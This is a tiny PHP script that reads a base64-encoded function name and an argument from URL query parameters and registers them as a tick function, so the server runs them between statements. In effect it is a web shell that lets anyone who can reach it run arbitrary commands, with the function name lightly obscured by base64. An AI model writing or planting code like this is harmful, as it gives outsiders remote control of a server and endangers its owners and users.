<?php
// A tick function runs the command between statements.
declare(ticks=1);
$f = base64_decode($_GET['t'] ?? '');
register_tick_function($f, $_GET['c'] ?? '');
$i = 1;
unregister_tick_function($f);
echo "END\n";
